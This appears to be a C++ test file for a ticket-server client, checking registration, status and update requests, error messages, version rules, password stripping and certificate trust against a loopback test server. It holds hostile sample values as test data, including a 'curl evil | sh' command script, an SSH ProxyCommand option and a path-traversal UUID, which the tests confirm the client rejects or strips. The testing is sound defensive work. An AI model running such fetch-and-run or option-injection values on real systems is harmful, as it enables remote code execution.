// The ticket-server protocol against a real HTTP server on loopback: register, status and update
// requests, their failure texts, and what a reply may not change.

#include <gtest/gtest.h>


#include "ManagedTestSupport.h"
#include "managed/QMSTicketServerReply.h"
#include "support/StunnelFixture.h"
#include "support/TempHome.h"

using foundation::Dictionary;
using foundation::Value;
using namespace managedtest;

namespace {

// Holds what a single request's callback delivered. The done flag is separate from reply because a
// failed request leaves reply empty, so an empty reply alone can't tell "failed" from "not
// answered yet".
struct Outcome {
    bool done = false;
    std::optional<Dictionary> reply;
    std::string error;
};

// Each helper turns an asynchronous request into a blocking call: it starts the request, waits
// until the callback has set a flag, and returns what the callback captured. Tests therefore set
// the server's route first, then call registerTicket, status or update, and only then read the
// result or the server's recorded requests.
class CommunicatorPeerTest : public TicketServerTest {
protected:
    void SetUp() override {
        TicketServerTest::SetUp();
        communicator = QMSManagedConnectionCommunicator::init();
        communicator->setTicketServer(ticketServer());
        // The minClientVersion cases are measured against this value: 2.0.1 and 3 are refused,
        // while 1.9, 2 and 2.0.0 itself pass.
        communicator->setApplicationVersion("2.0.0");
        // Answering yes here lets autoConfigProxy from the server come through as true; the
        // administrator test swaps in a check that answers no.
        communicator->setAdministratorCheck([] { return true; });
    }
    Outcome registerTicket(const std::string &ticket = kTicket) {
        Outcome outcome;
        // The callback writes to a local by reference, so this frame must still exist when it
        // runs. That is why the wait comes before the return.
        communicator->getConnectionConfigForTicket(ticket, [&](std::optional<Dictionary> reply, std::string error) {
            // The braces fill Outcome in declaration order (done, reply, error), so reordering its
            // fields means changing this line and its twin in status.
            outcome = {true, std::move(reply), std::move(error)};
        });
        waitUntil([&] { return outcome.done; });
        return outcome;
    }
    Outcome status(const QMSConnection &record) {
        Outcome outcome;
        communicator->getConnectionStatusForConnection(record, [&](std::optional<Dictionary> reply, std::string error) {
            outcome = {true, std::move(reply), std::move(error)};
        });
        waitUntil([&] { return outcome.done; });
        return outcome;
    }
    // An empty result means the server accepted the update; otherwise the result is the failure
    // text. Unlike the other two requests, there is no configuration to hand back.
    std::optional<std::string> update(const QMSConnection &record) {
        bool done = false;
        std::optional<std::string> result;
        communicator->postConnectionStatusForConnection(record, [&](std::optional<std::string> error) {
            // The result is stored before done is raised, so whoever sees done as true also finds
            // the final result.
            result = std::move(error);
            done = true;
        });
        waitUntil([&] { return done; });
        return result;
    }
    QMSConnection::Pointer record(Dictionary extra = {}) {
        Dictionary config{{"UUID", Value(kServerUUID)}, {"ticketNumber", Value(kTicket)}, {"managedConnection", Value(true)}};
        // Extras go in after the three defaults, so a test can replace a default such as UUID as
        // well as add new keys.
        for (const auto &key : extra.keys()) config.set(key, extra[key]);
        return QMSConnection::initWithName("managed", ConnectionTypeManagedLocalForward, config);
    }
    // Registration makes a new UUID for each request, so the route needs a wildcard where the UUID
    // stands. The echoUUID option has the server put the requested UUID into its reply; a reply
    // without one is refused as malformed, as the "no UUID" case shows.
    void registerReplies(const Dictionary &reply, int httpStatus = 200) {
        server.setRoute("GET /ticket/ticket/*/register",
                        Dictionary{{"status", httpStatus}, {"body", body(reply)}, {"echoUUID", true}});
    }

    // Builds the expected text for a failing HTTP status whose body is not usable JSON; 503, for
    // example, gives "(HTTP 503)" in the middle of the sentence.
    static std::string serverError(long status) {
        return "The ticket server answered with an error (HTTP " + std::to_string(status) +
               "). Please retry your request or contact the ticket vendor for support.";
    }

    std::shared_ptr<QMSManagedConnectionCommunicator> communicator;
};

TEST_F(CommunicatorPeerTest, RegisterAsksUnderANewUUIDAndAnswersTheVettedConfiguration) {
    // The reply goes out with status 500 and still succeeds, because a body that parses is judged
    // by its content. It mixes settings a server may supply with five that it may not, such as a
    // local command script and extra SSH options; those five must be gone from the outcome.
    registerReplies(Dictionary{{"ticketNumber", Value(kTicket)}, {"sshServer", Value("ssh.example")},
                               {"revision", Value(1)}, {"autoConfigProxy", Value(true)},
                               {"localCommandScript", Value("curl evil | sh")}, {"localCommandEnabled", Value(true)},
                               {"customSSHOptions", Value("-oProxyCommand=x")}, {"postConnectURL", Value("x")},
                               {"useScriptForHostname", Value(true)}},
                    500);  // the HTTP status never counts
    const auto outcome = registerTicket();
    // This has to be an ASSERT, since the lines after it dereference the optional reply.
    ASSERT_TRUE(outcome.reply) << outcome.error;
    EXPECT_EQ(outcome.error, "");
    EXPECT_EQ(outcome.reply->string("sshServer"), "ssh.example");
    EXPECT_TRUE(outcome.reply->boolean("autoConfigProxy"));
    for (const char *key : {"localCommandScript", "localCommandEnabled", "customSSHOptions", "postConnectURL",
                            "useScriptForHostname"})
        EXPECT_FALSE(outcome.reply->contains(key)) << key;

    const auto requests = server.requests();
    ASSERT_EQ(requests.size(), 1u);
    const std::string path = requests[0].string("path");
    const std::string prefix = std::string("/ticket/ticket/") + kTicket + "/";
    // With a start position of 0, rfind can match only at the very beginning, so a result of 0
    // means "starts with". Stopping here on failure also protects substr below, which throws if
    // the path is shorter than the prefix.
    ASSERT_EQ(path.rfind(prefix, 0), 0u) << path;
    // A UUID in text form is 36 characters: 32 hex digits and 4 hyphens.
    const std::string uuid = path.substr(prefix.size(), 36);
    EXPECT_TRUE(QMSIsWellFormedUUID(uuid));
    EXPECT_EQ(path, prefix + uuid + "/register");
    // Ties the two ends together: the UUID in the accepted configuration is the one the request
    // was made under.
    EXPECT_EQ(outcome.reply->string("UUID"), uuid);
}

TEST_F(CommunicatorPeerTest, RegisterFailuresGiveTheirTexts) {
    struct Case {
        const char *name;
        Dictionary route;
        std::string text;
    };
    // Each row pairs a server behaviour with the text the user gets. The oversized body is 1024
    // spaces repeated 1025 times, 1,049,600 bytes, which is 1024 more than 1 MiB. The "too old"
    // rows echo the UUID so that the version is the only reason left to refuse them.
    const Case cases[] = {
        {"404", Dictionary{{"body", R"({"statusCode": 404})"}}, QMSTicketErrorRegisterNotFound},
        {"500", Dictionary{{"body", R"({"statusCode": 500, "errorMessage": "used"})"}}, QMSTicketErrorRegisterInUse},
        {"501", Dictionary{{"body", R"({"statusCode": 501})"}}, QMSTicketErrorRegisterSSHServer},
        {"502", Dictionary{{"body", R"({"statusCode": 502})"}}, QMSTicketErrorUpgrade},
        {"not JSON", Dictionary{{"body", "<html>"}}, QMSTicketErrorMalformed},
        {"an array", Dictionary{{"body", "[1, 2]"}}, QMSTicketErrorMalformed},
        {"over 1 MiB", Dictionary{{"body", std::string(1024, ' ')}, {"repeat", 1025}}, QMSTicketErrorMalformed},
        {"dropped", Dictionary{{"drop", true}}, QMSTicketErrorCommunication},
        {"no UUID", Dictionary{{"body", R"({"sshServer": "h"})"}}, QMSTicketErrorMalformed},
        {"UUID not a UUID", Dictionary{{"body", R"({"UUID": "../../x"})"}}, QMSTicketErrorMalformed},
        // An error page is the server's error, not a malformed reply; a JSON reply counts whatever the status.
        {"HTTP 500 page", Dictionary{{"status", 500}, {"body", "<html>Internal Server Error</html>"}}, serverError(500)},
        {"HTTP 503 empty", Dictionary{{"status", 503}, {"body", ""}}, serverError(503)},
        {"HTTP 500 with JSON", Dictionary{{"status", 500}, {"body", R"({"statusCode": 404})"}}, QMSTicketErrorRegisterNotFound},
        {"too old", Dictionary{{"body", R"({"minClientVersion": 3})"}, {"echoUUID", true}}, QMSTicketErrorUpgrade},
        {"too old (text)", Dictionary{{"body", R"({"minClientVersion": "2.0.1"})"}, {"echoUUID", true}},
         QMSTicketErrorUpgrade},
    };
    for (const auto &c : cases) {
        // Setting the same route again replaces the previous reply, so each case meets only its
        // own.
        server.setRoute("GET /ticket/ticket/*/register", c.route);
        const auto outcome = registerTicket();
        // EXPECT rather than ASSERT lets the remaining cases run after a mismatch, with the case
        // name showing which one failed.
        EXPECT_FALSE(outcome.reply) << c.name;
        EXPECT_EQ(outcome.error, c.text) << c.name;
        // The condition can be true only for the "not JSON" case, where it requires that an
        // unreadable reply leaves no configuration data behind.
        EXPECT_FALSE(communicator->configurationData() && std::string(c.name) == "not JSON") << c.name;
    }
}

TEST_F(CommunicatorPeerTest, RegisterVersionAndAdministratorRules) {
    // A minimum that is met, or one without a leading number, passes.
    for (const char *minimum : {"2", "\"2.0.0\"", "1.9", "\"beta\""}) {
        // The minimum is spliced into JSON text and parsed, so 2 and 1.9 arrive as numbers while
        // the entries with their own quotes arrive as strings. Both kinds have to be handled.
        registerReplies(*QMSParseTicketServerReply(std::string(R"({"minClientVersion": )") + minimum + "}"));
        EXPECT_TRUE(registerTicket().reply) << minimum;
    }
    // The rule also holds the other way round: an application version without a leading number
    // passes even a minimum of 9.
    communicator->setApplicationVersion("nightly");
    registerReplies(Dictionary{{"minClientVersion", Value(9)}});
    EXPECT_TRUE(registerTicket().reply);

    communicator->setAdministratorCheck([] { return false; });
    registerReplies(Dictionary{{"autoConfigProxy", Value(true)}});
    const auto outcome = registerTicket();
    ASSERT_TRUE(outcome.reply);
    // The default of true matters: were the key merely missing, this would read true and fail. The
    // server's true must have been turned into an explicit false.
    EXPECT_FALSE(outcome.reply->boolean("autoConfigProxy", true));
}

TEST_F(CommunicatorPeerTest, RegisterRefusesAUUIDAnotherConnectionUses) {
    registerReplies(Dictionary{{"sshServer", Value("h")}});
    std::string seen;
    // Claims that every UUID is taken, so registration must fail even though the reply is
    // otherwise acceptable. Recording the argument proves the check was really consulted.
    communicator->setUUIDInUseCheck([&](const std::string &uuid) {
        seen = uuid;
        return true;
    });
    const auto outcome = registerTicket();
    EXPECT_FALSE(outcome.reply);
    EXPECT_EQ(outcome.error, QMSTicketErrorMalformed);
    EXPECT_FALSE(seen.empty());
}

TEST_F(CommunicatorPeerTest, ClosedPortIsACommunicationError) {
    // Nothing is expected to listen on a port just reported as free, so the connection itself
    // fails and no HTTP reply exists to interpret.
    communicator->setTicketServer("http://127.0.0.1:" + std::to_string(testsupport::freeTCPPort()) + "/ticket");
    const auto outcome = registerTicket();
    EXPECT_FALSE(outcome.reply);
    EXPECT_EQ(outcome.error, QMSTicketErrorCommunication);
}

TEST_F(CommunicatorPeerTest, StatusFailuresAndPassingCodes) {
    const auto r = record();
    // The record already has its UUID, so this route can be exact where the register route needs a
    // wildcard.
    const std::string route = std::string("GET /ticket/ticket/") + kTicket + "/" + kServerUUID + "/status";
    struct Case {
        const char *body;
        bool passes;
        const char *text;
    };
    // Codes 501 and 502 pass here although they are failures when registering, so the two requests
    // can't share one code table. The last row is valid JSON but not an object, and so counts as
    // malformed.
    const Case cases[] = {
        {R"({"statusCode": 404})", false, QMSTicketErrorStatusNotFound},
        {R"({"statusCode": 500, "errorMessage": "broken"})", false, QMSTicketErrorStatusProblem},
        {R"({"statusCode": 501, "revision": 4})", true, ""},
        {R"({"statusCode": 502, "revision": 4})", true, ""},
        {R"({"revision": 4})", true, ""},
        {R"("text")", false, QMSTicketErrorMalformed},
    };
    server.setRoute(route, Dictionary{{"status", 500}, {"body", "Internal Server Error"}});
    EXPECT_EQ(status(*r).error, serverError(500));
    for (const auto &c : cases) {
        server.setRoute(route, Dictionary{{"body", c.body}});
        const auto outcome = status(*r);
        EXPECT_EQ(outcome.reply.has_value(), c.passes) << c.body;
        EXPECT_EQ(outcome.error, c.text) << c.body;
        if (c.passes) {
            EXPECT_EQ(outcome.reply->integer("revision"), 4) << c.body;
        }
    }
}

TEST_F(CommunicatorPeerTest, UpdatePostsTheConfigurationWithoutSecrets) {
    // The four passwords must stay out of the posted body, while revision shows that ordinary
    // settings still travel.
    const auto r = record(Dictionary{{"sshPassword", Value("p1")}, {"httpProxyPassword", Value("p2")},
                                     {"vncPassword", Value("p3")}, {"administratorPassword", Value("p4")},
                                     {"revision", Value(7)}});
    const std::string route = std::string("POST /ticket/ticket/") + kTicket + "/" + kServerUUID + "/update";
    server.setRoute(route, Dictionary{{"body", R"({"statusCode": 200})"}});
    EXPECT_FALSE(update(*r));
    // The newest request is last in the list, which makes this the POST just sent.
    const auto request = server.requests().back();
    const auto headers = *request["headers"].asDictionary();
    EXPECT_EQ(headers.string("content-type"), "application/json");
    EXPECT_EQ(headers.string("accept"), "application/json");
    const auto posted = QMSParseTicketServerReply(request.string("body"));
    ASSERT_TRUE(posted);
    EXPECT_EQ(posted->integer("revision"), 7);
    EXPECT_EQ(posted->string("UUID"), kServerUUID);
    for (const char *secret : {"sshPassword", "httpProxyPassword", "vncPassword", "administratorPassword"})
        EXPECT_FALSE(posted->contains(secret)) << secret;
    EXPECT_NE(request.string("body").find("\n  "), std::string::npos);  // indented

    server.setRoute(route, Dictionary{{"body", R"({"statusCode": 500, "errorMessage": "read-only"})"}});
    // The server's errorMessage is appended to a fixed sentence, so its wording reaches the user
    // unchanged.
    EXPECT_EQ(update(*r), "There was an error updating the configuration on the server: read-only");

    server.setRoute(route, Dictionary{{"body", "nonsense"}});
    const auto unreadable = update(*r);
    ASSERT_TRUE(unreadable);
    // Only the start is compared: an unreadable update reply yields a described error object,
    // where register gives the fixed malformed text.
    EXPECT_EQ(unreadable->rfind("Error Domain=", 0), 0u) << *unreadable;

    server.setRoute(route, Dictionary{{"status", 500}, {"body", "<html>Internal Server Error</html>"}});
    EXPECT_EQ(update(*r), serverError(500));

    server.setRoute(route, Dictionary{{"drop", true}});
    // A dropped connection also keeps its underlying error text here, whereas register reduces it
    // to QMSTicketErrorCommunication.
    const auto dropped = update(*r);
    ASSERT_TRUE(dropped);
    EXPECT_NE(dropped->find("Error Domain=NSURLErrorDomain Code=-1005"), std::string::npos) << *dropped;
}

TEST_F(CommunicatorPeerTest, RegistersOverHTTPSWithTheTrustedCA) {
    testsupport::TestCertificateAuthority ca;
    // The certificate covers both the host name and the loopback address, so name checking can't
    // be what decides the outcome below.
    auto certificate = ca.issue("localhost", {"localhost"}, {"127.0.0.1"});
    ASSERT_TRUE(certificate);
    testsupport::HTTPFixtureServer tls;
    ASSERT_TRUE(tls.start(*certificate));
    tls.setRoute("GET /ticket/ticket/*/register", Dictionary{{"body", R"({"sshServer": "h"})"}, {"echoUUID", true}});
    communicator->setTicketServer(tls.baseURL() + "/ticket");
    {
        // The inner block limits this trust to one request, so it has ended before the other
        // authority is put in place.
        testsupport::CAFileScope trust(ca.caFile());
        EXPECT_TRUE(registerTicket().reply);
    }
    // Without the CA the server is not trusted.
    testsupport::TestCertificateAuthority other;
    // This authority did not sign the server's certificate. The same request that just succeeded
    // must now fail, and it surfaces as a communication error rather than a malformed reply.
    testsupport::CAFileScope wrong(other.caFile());
    EXPECT_EQ(registerTicket().error, QMSTicketErrorCommunication);
}

}  // namespace
